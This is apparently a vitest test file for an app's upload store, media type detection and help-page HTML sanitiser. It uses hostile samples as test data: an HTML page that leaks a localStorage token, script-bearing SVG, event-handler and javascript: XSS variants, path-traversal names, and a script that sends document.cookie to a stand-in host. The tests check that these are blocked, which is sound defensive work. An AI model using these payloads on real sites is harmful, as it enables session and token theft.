/*
 * Covers the life of an uploaded file, from acceptance and quota to the headers it is served with,
 * and then the pages the web host offers. Uploads pass through three separate decisions: the
 * declared type and file name decide whether a file is taken, the byte counts decide whether there
 * is room, and the leading bytes decide how it is served. The store tests run with small limits
 * and begin signed in with an empty store, whereas the web host tests share one double and choose
 * the host by request header. Some tests put files or sessions straight into the state to reach a
 * situation without going through the API.
 */
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { HttpRequest } from '../src/module/http/engine/http_request';
import { HttpResp } from '../src/module/http/engine/http_resp';
import { Settings } from '../src/common/settings';
import { request as httpRequest } from 'node:http';
import { mediaTypeOf } from './files';
import { sanitiseHtml } from './html_sanitise';
import { encodePng } from './samples';
import { signWith, unsignedInHeaders } from './signature';
import { fixtures } from './state';
import { startDouble, useDoubleForRequests, type RunningDouble } from './testing';

/**
 * A real picture of 2 by 2 pixels. It also serves as the start of the larger test files, which are
 * padded behind it and are still recognised as PNG.
 */
const PNG = encodePng(2, 2, () => [255, 0, 0]);
const JPEG = Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0, 16, 0x4a, 0x46, 0x49, 0x46, 0]);
/**
 * The leading 24 is the length of the whole first box: 4 length bytes plus the 20 characters that
 * follow.
 */
const MP4 = Buffer.concat([Buffer.from([0, 0, 0, 24]), Buffer.from('ftypisom\0\0\0\0isomavc1')]);
/**
 * Used under an honest label, which is refused, and under a picture label, which is accepted but
 * served as a download.
 */
const HTML = Buffer.from(
  '<html><script>parent.postMessage(localStorage.getItem("vinzo.token"), "*")</script></html>',
);
const SVG = Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>');
/** A kept file of `size` bytes, put straight into the store. */
const file = (size: number, name = `f${size}.png`) => ({
  name,
  contentType: 'image/png',
  body: Buffer.concat([PNG, Buffer.alloc(size - PNG.length, 7)]),
});

/**
 * Uploads as the app does and returns the reply with the address as its data. The type parameter
 * is the file's declared media type; the form field of the same name is a separate value, the same
 * for all uploads here.
 */
async function upload(http: HttpRequest, type: string, name: string, bytes: Buffer) {
  const form = new FormData();
  form.append('type', '30');
  form.append('file', new Blob([new Uint8Array(bytes)], { type }), name);
  const res = await http.uploadImage(form, 'api/commons/file/upload');
  // The stored file's address is the reply data's "result"; read as the data itself here.
  const resp = HttpResp.parseData<{ result?: string }>(res!.data);
  return new HttpResp<string>(resp.code, resp.msg, resp.data?.result ?? null);
}

describe('the object store of the double', () => {
  // The limits are small enough to reach with a few files: 4096 bytes for the whole store and 2048
  // for one user. The sums in the tests below depend on both.
  const requests = useDoubleForRequests({ filesCapBytes: 4096, fileQuotaBytes: 2048 });
  let double: RunningDouble;
  let http: HttpRequest;
  beforeEach(async () => {
    double = requests.double();
    http = requests.http();
    await requests.signIn();
  });

  // A file is taken only if its declared type and its extension are both allowed and agree. The
  // last two rows carry real PNG bytes and are still refused, one for lacking an extension and one
  // because a video type comes with a picture name.
  it.each<[string, string, string, Buffer]>([
    ['an SVG picture', 'image/svg+xml', 'a.svg', SVG],
    ['an SVG named as a PNG', 'image/svg+xml', 'a.png', SVG],
    ['a PNG type with an SVG name', 'image/png', 'a.svg', SVG],
    ['an HTML page', 'text/html', 'a.html', HTML],
    ['an XML document', 'application/xml', 'a.xml', SVG],
    ['an XHTML picture type', 'image/xhtml+xml', 'a.png', HTML],
    ['a picture without an extension', 'image/png', 'photo', PNG],
    ['a video type with a picture name', 'video/mp4', 'a.png', PNG],
  ])('refuses %s', async (_name, type, fileName, bytes) => {
    const resp = await upload(http, type, fileName, bytes);
    expect([resp.code, resp.msg]).toEqual(['415', '只能上传图片或视频']);
    // The refusal must also leave nothing behind in the store.
    expect(double.state.files.size).toBe(0);
  });

  // The last row shows that the content is not checked on the way in: a page labelled as PNG is
  // kept, but its bytes match no known media type, so it goes out as a plain download.
  it.each<[string, string, string, Buffer, string, string | undefined]>([
    ['a PNG', 'image/png', 'avatar.png', PNG, 'image/png', undefined],
    ['a JPEG labelled image/jpg, upper-case name', 'image/jpg', 'IMG_1.JPG', JPEG, 'image/jpeg', undefined],
    ['an MP4 video', 'video/mp4', 'clip.mp4', MP4, 'video/mp4', undefined],
    ['an HTML page sent as a PNG', 'image/png', 'x.png', HTML, 'application/octet-stream', 'attachment'],
  ])(
    'keeps %s on its own origin and serves it by its bytes',
    async (_n, type, name, bytes, served, disposition) => {
      const resp = await upload(http, type, name, bytes);
      expect(resp.code).toBe('0');
      const address = new URL(resp.data!);
      // Uploads get an origin apart from the app's, so a stored document opened in a browser does
      // not share the app's storage.
      expect(address.origin).toBe(new URL(double.filesUrl).origin);
      // The extension must be lower case, which the upper-case JPEG name puts to the test.
      expect(address.pathname).toMatch(/^\/files\/[0-9a-f]{16}\.[a-z0-9]+$/);
      // A plain fetch without the app's headers or a session is enough to read a stored file.
      const back = await fetch(address);
      expect(back.status).toBe(200);
      // The type comes from the stored bytes, not from the upload's label: image/jpg comes back as
      // image/jpeg.
      expect(back.headers.get('content-type')).toBe(served);
      // Only the part before the first semicolon is compared, so a file name in the header does
      // not matter. Without the header the result is undefined, as the picture and video rows
      // expect.
      expect(back.headers.get('content-disposition')?.split(';')[0]).toBe(disposition);
      expect(back.headers.get('x-content-type-options')).toBe('nosniff');
      expect(back.headers.get('content-security-policy')).toBe("default-src 'none'; sandbox");
      expect(Buffer.from(await back.arrayBuffer()).equals(bytes)).toBe(true);
    },
  );

  it('stores under a name of its own, never the sent one', async () => {
    // Of the sent name only the final extension survives; the path parts and the inner extension
    // are dropped.
    const resp = await upload(http, 'image/png', '../../index.html;.png', PNG);
    expect(resp.code).toBe('0');
    expect(resp.data).toMatch(/\/files\/[0-9a-f]{16}\.png$/);
  });

  it('serves files only on the file origin, and only files there', async () => {
    const resp = await upload(http, 'image/png', 'a.png', PNG);
    const path = new URL(resp.data!).pathname;
    // The app's origin (and so the web host's other name of it) serves no uploads.
    const onApp = await fetch(new URL(path, double.url));
    expect(onApp.headers.get('content-type')).not.toBe('image/png');
    // One path each from the help pages, the API, the app and the test control. All give a real
    // HTTP 404 here, unlike the API, which reports an unknown operation inside an HTTP 200 reply.
    for (const other of ['h5/userRule', 'api/users', 'index.html', '__test/events']) {
      const res = await fetch(new URL(other, double.filesUrl));
      // The path is part of the compared object so that a failure in the loop shows which path it
      // was.
      expect({ other, status: res.status }).toEqual({ other, status: 404 });
      expect(res.headers.get('content-security-policy')).toBe("default-src 'none'; sandbox");
    }
  });

  it('serves the stored pictures by their storage path, and nothing beside them', async () => {
    const cover = await fetch(new URL('files/common/1415957995238244354.pic_hd.jpg', double.filesUrl));
    expect([cover.status, cover.headers.get('content-type')]).toEqual([200, 'image/jpeg']);
    expect(cover.headers.get('content-security-policy')).toBe("default-src 'none'; sandbox");
    expect(mediaTypeOf(Buffer.from(await cover.arrayBuffer()))).toBe('image/jpeg');
    // Near misses of the stored path: the bare directory, a longer name, another letter case, an
    // encoded way out of the directory, and the right name without its directory. Only the exact
    // path may match.
    for (const other of [
      'files/common/',
      'files/common/1415957995238244354.pic_hd.jpg.bak',
      'files/COMMON/1415957995238244354.pic_hd.jpg',
      'files/common/..%2F..%2Fh5.ts',
      'files/1415957995238244354.pic_hd.jpg',
    ]) {
      expect({ other, status: (await fetch(new URL(other, double.filesUrl))).status }).toEqual({
        other,
        status: 404,
      });
    }
  });

  // Builds a file of exactly n bytes that is still recognised as PNG. n must not be smaller than
  // the PNG itself, since Buffer.alloc throws on a negative size.
  const big = (n: number) => Buffer.concat([PNG, Buffer.alloc(n - PNG.length, n % 251)]);

  it('refuses an upload without a sign-in, before it keeps anything', async () => {
    // Undoes the sign-in made before each test.
    Settings.shared().token = '';
    Settings.shared().secretKey = '';
    const resp = await upload(http, 'image/png', 'a.png', PNG);
    expect(resp.code).toBe('1001');
    // The byte counter is checked along with the number of files, because space is counted while
    // an upload is still arriving and could stay taken without a file to show for it.
    expect([double.state.files.size, double.state.files.bytes]).toEqual([0, 0]);
  });

  // Each row breaks just one limit, given the 1500 bytes that the test adds for user 10010. In the
  // first, the user's own 1500 + 1000 = 2500 exceeds 2048, while the store would hold 4000 of
  // 4096. In the second, the user would have only 1000, but the store would reach 2048 + 1500 +
  // 1000 = 4548. Code 507 stands for the user's quota and 503 for the full store.
  it.each<[string, () => void, string]>([
    ["the user's own quota is full", () => void double.state.files.put(file(1500), '10086'), '507'],
    [
      "the store is full of other users' files",
      () => void double.state.files.put(file(2048), '10087'),
      '503',
    ],
  ])('refuses an upload when %s, and drops no file it keeps', async (_, arrange, code) => {
    arrange();
    double.state.files.put(file(1500, 'other.png'), '10010');
    // Taken after both files are in place, so the later comparison shows that the refused upload
    // neither added nor removed one.
    const kept = double.state.files.size;
    const resp = await upload(http, 'image/png', 'a.png', big(1000));
    expect(resp.code).toBe(code);
    expect(double.state.files.size).toBe(kept);
    expect((await fetch(new URL('files/other.png', double.filesUrl))).status).toBe(200);
  });

  it("one user's uploads never push out another's files", async () => {
    double.state.files.put(file(1500, 'theirs.png'), '10087');
    double.state.files.put(file(1500, 'others.png'), '10010');
    const results = [];
    // The uploads run one after the other, so each is judged with the previous one already
    // settled.
    for (let i = 0; i < 3; i++) results.push((await upload(http, 'image/png', 'a.png', big(1000))).code);
    // The others hold 3000 bytes. The first upload brings the store to 4000, and the second would
    // make it 5000, over the cap of 4096. The user's own total would be just 2000, within the
    // quota, so the code is 503 and not 507. The content is the same each time, so a repeated file
    // needs its own space again.
    expect(results).toEqual(['0', '503', '503']);
    expect(double.state.files.bytes).toBeLessThanOrEqual(4096);
    for (const name of ['theirs.png', 'others.png']) {
      expect((await fetch(new URL(`files/${name}`, double.filesUrl))).status).toBe(200);
    }
  });

  it('counts the bytes of an upload on its way in, and gives them back when it breaks off', async () => {
    // Opens a further session for the account that the client is signed in to. The client's own
    // session stays valid, as its uploads below are judged by quota and not refused for sign-in.
    const session = double.state.signIn(double.state.account('10086')!);
    const boundary = 'vinzo-boundary';
    const head =
      `--${boundary}\r\nContent-Disposition: form-data; name="type"\r\n\r\n30\r\n` +
      `--${boundary}\r\nContent-Disposition: form-data; name="file"; filename="a.png"\r\n` +
      'Content-Type: image/png\r\n\r\n';
    // Node's own request is used because the body must stop halfway. The declared length promises
    // 1900 + 64 bytes after the head, but only 1200 are written, so the server goes on waiting for
    // the rest.
    const sending = httpRequest(new URL('api/commons/file/upload', double.url), {
      method: 'POST',
      headers: {
        ...unsignedInHeaders('device-1'),
        TOKEN: session.token,
        SIGN: signWith(session.secretKey),
        'content-type': `multipart/form-data; boundary=${boundary}`,
        'content-length': String(head.length + 1900 + 64),
      },
    });
    // Destroying the request before a reply arrives raises an error event, which without a
    // listener would be thrown as an uncaught exception.
    sending.on('error', () => undefined);
    sending.write(head);
    sending.write(big(1200));
    // Polled because the bytes arrive in their own time. The count covers the file's bytes alone,
    // without the form's boundary and part headers.
    await expect.poll(() => double.state.files.bytesOf('10086')).toBe(1200);
    // 1,200 bytes still on their way: a second upload of 1,000 is over the quota.
    expect((await upload(http, 'image/png', 'b.png', big(1000))).code).toBe('507');
    sending.destroy();
    // The server notices the broken connection some time after the client drops it, so this has to
    // be polled too.
    await expect.poll(() => double.state.files.bytes).toBe(0);
    // The same upload that was refused with 507 now fits, which shows that the user's count was
    // released as well as the store's.
    expect((await upload(http, 'image/png', 'b.png', big(1000))).code).toBe('0');
  });
});

// Recognition goes by leading bytes only. HEIC, QuickTime and MP4 share the same marker after a
// length field and differ in the brand that follows it. The first two samples stop at 12 bytes
// although their length fields say 24 and 20, so the rest of the box need not be present. Markup
// gives null, as does text that merely begins like a bitmap.
describe('mediaTypeOf', () => {
  it.each<[string, Buffer, string | null]>([
    ['PNG', PNG, 'image/png'],
    ['JPEG', JPEG, 'image/jpeg'],
    ['GIF', Buffer.from('GIF89a\x01\0\x01\0'), 'image/gif'],
    ['WebP', Buffer.from('RIFF\x10\0\0\0WEBPVP8 '), 'image/webp'],
    ['HEIC', Buffer.concat([Buffer.from([0, 0, 0, 24]), Buffer.from('ftypheic')]), 'image/heic'],
    ['QuickTime', Buffer.concat([Buffer.from([0, 0, 0, 20]), Buffer.from('ftypqt  ')]), 'video/quicktime'],
    ['MP4', MP4, 'video/mp4'],
    ['WebM', Buffer.from([0x1a, 0x45, 0xdf, 0xa3, 1]), 'video/webm'],
    ['SVG', SVG, null],
    ['HTML', HTML, null],
    ['text starting "BM"', Buffer.from('BM is not a bitmap without its size'), null],
    ['nothing', Buffer.alloc(0), null],
  ])('%s', (_name, bytes, type) => {
    expect(mediaTypeOf(bytes)).toBe(type);
  });
});

describe('the web host', () => {
  let double: RunningDouble;
  // One double is enough for this block: its tests read pages, and the one that changes a help
  // article puts it back.
  beforeAll(async () => {
    double = await startDouble();
  });
  afterAll(() => double.close());

  // The answer column depends on the status: a redirect target for 302, otherwise the exact body
  // if it is a string, or a pattern for the content type. API, file and control paths exist on the
  // other hosts but count as unknown here, with the error inside an HTTP 200 reply. Redirects keep
  // the path and the query.
  it.each<[string, string, number, string | RegExp]>([
    ['GET', '/h5/userRule', 200, /^text\/html/],
    ['GET', '/h5/vinzo_bridge.js', 200, /^text\/javascript/],
    ['GET', '/h5/helper/9401', 200, /^text\/html/],
    ['GET', '/h5/helper/..%2FuserRule', 404, /^text\/html/],
    ['GET', '/', 302, 'http://127.0.0.1:4321/'],
    ['GET', '/index.html?x=1', 302, 'http://127.0.0.1:4321/index.html?x=1'],
    ['GET', '/files/samples/brand_3001_logo.png', 200, '{"code":404,"msg":"接口不存在","data":null}'],
    ['GET', '/api/parameters/query?key=PrivacyKey', 200, '{"code":404,"msg":"接口不存在","data":null}'],
    ['POST', '/api/commons/file/upload', 200, '{"code":404,"msg":"接口不存在","data":null}'],
    ['POST', '/__test/reset', 200, '{"code":404,"msg":"接口不存在","data":null}'],
  ])('serves only its own pages: %s %s', async (method, url, status, answer) => {
    // The request is handed to the app without a network connection, so the host header alone
    // selects the web host.
    const reply = await double.app.inject({
      method: method as 'GET',
      url,
      headers: { host: 'localhost:4321' },
    });
    expect(reply.statusCode).toBe(status);
    // Redirects have to be handled first: their expected value is a string too and would otherwise
    // be compared with the body.
    if (status === 302) expect(reply.headers['location']).toBe(answer);
    else if (typeof answer === 'string') expect(reply.body).toBe(answer);
    else expect(reply.headers['content-type']).toMatch(answer);
  });

  // An unknown help id, extra path parts and a missing id all lead to the same not-found page,
  // sent as HTML with a real 404 rather than as an API envelope.
  it.each<[string, number, string]>([
    ['/h5/about', 200, '<title>关于我们</title>'],
    ['/h5/invite', 200, '<title>邀请好友</title>'],
    ['/h5/credit', 200, '<title>信誉系统</title>'],
    ['/h5/helper/9402', 200, '<h1>任务酬劳什么时候到账？</h1>'],
    ['/h5/helper/3', 404, '<h1>页面不存在</h1>'],
    ['/h5/helper/9402/more', 404, '<h1>页面不存在</h1>'],
    ['/h5/helper', 404, '<h1>页面不存在</h1>'],
    ['/h5/nothing', 404, '<h1>页面不存在</h1>'],
  ])('answers %s with a page of its own', async (url, status, shows) => {
    const reply = await double.app.inject({ method: 'GET', url, headers: { host: 'localhost:4321' } });
    expect([reply.statusCode, reply.headers['content-type']]).toEqual([status, 'text/html; charset=utf-8']);
    expect(reply.body).toContain(shows);
  });

  // Allowed markup passes unchanged, while scripts, frames, drawings and styles go together with
  // their content. Addresses are judged after decoding, so a script scheme hidden by case, a
  // leading space or character references is still dropped, though the link's text stays. In the
  // split script row, everything from the inner opening tag to the closing tag is removed, and the
  // remaining fragment is escaped as text. A script that is never closed takes the rest of the
  // input with it. References already present in text are not escaped twice.
  it.each<[string, string, string]>([
    [
      'rich text',
      '<p class="tip">先<b>认证</b>，再<a href="https://vinzo.example/">报名</a>。</p>',
      '<p class="tip">先<b>认证</b>，再<a href="https://vinzo.example/">报名</a>。</p>',
    ],
    ['a script', '<p>a</p><script>document.cookie</script><SCRIPT src="x.js"></SCRIPT>', '<p>a</p>'],
    [
      'an event handler',
      '<img src="/x.png" onerror="alert(1)"><p onclick=\'x()\'>a</p>',
      '<img src="/x.png"><p>a</p>',
    ],
    [
      'a script address',
      '<a href="javascript:alert(1)">a</a><a href=" JaVa&#x09;script&colon;x">b</a>',
      '<a>a</a><a>b</a>',
    ],
    [
      'embedded documents and styles',
      '<iframe src="https://e.example"></iframe><svg><script>x</script></svg><style>*{}</style><div style="x">d</div>',
      '<div>d</div>',
    ],
    ['a script split by a tag', '<scr<script>ipt>alert(1)</script>', '&lt;scr'],
    ['a script never closed', '<p>a</p><script>alert(1)', '<p>a</p>'],
    ['comments and declarations', '<!-- <script>x</script> --><!doctype html><p>a</p>', '<p>a</p>'],
    [
      'text that looks like markup',
      '1 < 2 & 3 > "2" &amp; &lt;b&gt;',
      '1 &lt; 2 &amp; 3 &#62; &#34;2&#34; &amp; &lt;b&gt;',
    ],
  ])('keeps the markup of a help answer and removes what runs: %s', (_, answer, kept) => {
    expect(sanitiseHtml(answer)).toBe(kept);
  });

  it('serves a help answer with script, handlers and a script address without them', async () => {
    // The fixtures are the same objects the server reads, so changing an article here changes the
    // page it serves.
    const articles = fixtures()['help_articles'] as Array<{ id: string; problemAnswer: string }>;
    const article = articles.find((a) => a.id === '9401')!;
    const before = article.problemAnswer;
    article.problemAnswer =
      '<p>答案</p><script>fetch("//x.example/?" + document.cookie)</script>' +
      '<img src="/x.png" onerror="alert(document.cookie)"><a href="javascript:alert(1)">更多</a>';
    // The restore has to happen even when a check fails, because the next test compares every
    // article with its served page.
    try {
      const reply = await double.app.inject({
        method: 'GET',
        url: '/h5/helper/9401',
        headers: { host: 'localhost:4321' },
      });
      // Only the body is examined, so a script in the page's own head would not count against the
      // help answer.
      const body = reply.body.slice(reply.body.indexOf('<body>'));
      expect(body).toContain('<p>答案</p><img src="/x.png"><a>更多</a>');
      expect(body).not.toMatch(/<script|onerror|javascript:/i);
    } finally {
      article.problemAnswer = before;
    }
  });

  it('answers every question of the help list with its name and answer', async () => {
    const articles = fixtures()['help_articles'] as Array<{
      id: string;
      problemName: string;
      problemAnswer: string;
    }>;
    for (const a of articles) {
      const reply = await double.app.inject({ method: 'GET', url: `/h5/helper/${a.id}` });
      expect(reply.statusCode).toBe(200);
      expect(reply.body).toContain(`<title>${a.problemName}</title>`);
      // The stored answer must appear unchanged, so the help articles may only contain what the
      // sanitiser leaves as it is. A bare ampersand in an answer, for example, would be escaped on
      // the page and fail here.
      expect(reply.body).toContain(a.problemAnswer);
    }
  });
});
